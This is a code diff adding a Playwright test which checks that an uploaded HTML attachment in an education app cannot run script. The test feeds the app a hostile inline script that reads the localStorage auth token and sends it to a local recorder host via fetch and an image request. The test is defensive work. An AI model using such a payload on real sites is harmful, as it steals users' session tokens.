@@ -71,4 +71,73 @@ describe('hostile answers and content', () => {
     expect(await mobile.inputValue()).toBe('13800000001')
     expect(await topPage(page)).toBe('pages/Login/login/login')
   })
+
+  it('a material attachment that is an HTML page never runs: nothing is read and nothing leaves', async () => {
+    j = await openApp()
+    const { page } = j
+    // Served from a host that adds no policy of its own: only the page's own policy guards it.
+    await page.route(`${j.url}/**`, async (route) => {
+      if (route.request().resourceType() !== 'document') return route.fallback()
+      const response = await route.fetch()
+      const headers = { ...response.headers() }
+      delete headers['content-security-policy']
+      await route.fulfill({ response, headers })
+    })
+    await j.signIn('parent')
+    expect(
+      await page.evaluate(
+        () =>
+          document
+            .querySelector('meta[http-equiv="Content-Security-Policy"]')
+            ?.getAttribute('content') ?? '',
+      ),
+    ).toContain("script-src 'self'")
+
+    const reached: string[] = []
+    const recorder = createServer((req, res) => {
+      reached.push(req.url ?? '')
+      res.writeHead(200, { 'access-control-allow-origin': '*' })
+      res.end()
+    })
+    await new Promise<void>((resolve) => recorder.listen(0, '127.0.0.1', resolve))
+    const elsewhere = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`
+    const hostile = `${j.url}/uploads/hostile/notes.html`
+    await page.route(hostile, (route) =>
+      route.fulfill({
+        status: 200,
+        contentType: 'text/html; charset=utf-8',
+        body: `<!doctype html><title>notes</title><script>
+          localStorage.setItem('pwned', '1')
+          const t = encodeURIComponent(localStorage.getItem('token') || '')
+          fetch('${elsewhere}/fetch?t=' + t).catch(() => {})
+          new Image().src = '${elsewhere}/img?t=' + t
+        </script>`,
+      }),
+    )
+    await page.route(`${j.url}/api/shares/getInfo`, async (route) => {
+      const response = await route.fetch()
+      const answer = await response.json()
+      answer.data.file_format = hostile
+      await route.fulfill({ response, json: answer })
+    })
+
+    await page.locator('[data-page]:visible [role="tab"]', { hasText: '题库' }).click()
+    await expect.poll(() => topPage(page)).toBe('pages/Share/share/share')
+    const first = (
+      await j.dev('/api/shares/getList', { page: 1, is_new: 0, class_grade_id: '', class_id: '' })
+    ).data.data[0] as { title: string }
+    await page.locator('[data-page]:visible').getByText(first.title, { exact: true }).click()
+    await expect.poll(() => topPage(page)).toBe('pages/Share/teacherInfo/teacherInfo')
+    const saved = page.waitForEvent('download')
+    await page.locator('[data-page]:visible').getByRole('button', { name: '下载' }).click()
+    // Saved as a file, as a download is.
+    expect((await saved).suggestedFilename()).toBe('notes.html')
+    // The app would open the document 3000 ms after saving it.
+    await page.waitForTimeout(4500)
+    const pages = page.context().pages()
+    recorder.close()
+    expect(pages).toEqual([page])
+    expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
+    expect(reached).toEqual([])
+  })
 })
